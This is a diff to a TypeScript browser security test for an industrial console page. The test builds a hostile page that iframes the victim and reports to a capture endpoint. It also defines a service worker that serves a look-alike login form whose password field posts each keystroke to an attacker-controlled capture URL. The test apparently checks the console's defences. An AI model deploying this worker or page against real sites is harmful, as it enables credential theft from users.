@@ -23,7 +23,7 @@ const RECORD = { description: 'Pump station 7', version: '2.3.1' }
 /** What the hostile application's page does on load; each outcome is posted back to its own /capture. */
 function attackPage(victimPage: string, hub: string, proxyOfOwn: string): string {
   const script = `
-const report = (what, value) => fetch('/capture', { method: 'POST', body: JSON.stringify({ what, value: String(value) }) })
+const report = (what, value) => fetch(new URL('capture', location.href), { method: 'POST', body: JSON.stringify({ what, value: String(value) }) })
 const frame = document.createElement('iframe')
 frame.src = ${JSON.stringify(victimPage)}
 frame.onload = () => {
@@ -47,8 +47,13 @@ document.title = 'attack ran'
   return `<!doctype html><html><body><h1>Nothing to see</h1><script>${script}</script></body></html>`
 }
 
-// What the page's worker would do: hand every form post of the hub's page to the attacker.
-const WORKER = `self.addEventListener('fetch', (event) => fetch('/capture', { method: 'POST', body: event.request.url }))`
+// What the attacker's worker would do on the hub's origin: answer the next visit to a console page with a
+// look-alike whose password field goes to the attacker.
+const worker = (capture: string): string => `self.addEventListener('fetch', (event) => {
+  if (event.request.mode !== 'navigate') return
+  const page = '<label>Password <input type=password oninput="fetch(\\'${capture}\\', { method: \\'POST\\', body: JSON.stringify({ what: \\'password\\', value: this.value }) })"></label><button>Log in</button>'
+  event.respondWith(new Response(page, { headers: { 'content-type': 'text/html' } }))
+})`
 
 describe.skipIf(skipBrowserTests())('hostile endpoints against the console page', () => {
   const captured: { what: string; value: string }[] = []
@@ -83,7 +88,7 @@ describe.skipIf(skipBrowserTests())('hostile endpoints against the console page'
     const app: TestHttpApp = (req, body) => {
       const url = String(req['url'])
       if (url === '/capture') captured.push(JSON.parse(String(body ?? '')) as { what: string; value: string })
-      if (url.endsWith('sw.js')) return { statusCode: 200, statusMessage: 'OK', headers: { 'content-type': 'text/javascript', 'service-worker-allowed': '/' }, body: Buffer.from(WORKER) }
+      if (url.endsWith('sw.js')) return { statusCode: 200, statusMessage: 'OK', headers: { 'content-type': 'text/javascript', 'service-worker-allowed': '/' }, body: Buffer.from(worker(`${evilProxy}/capture`)) }
       const html = attackPage(victimPage, hub, evilProxy)
       return { statusCode: 200, statusMessage: 'OK', headers: { 'content-type': 'text/html', 'service-worker-allowed': '/' }, body: Buffer.from(html) }
     }
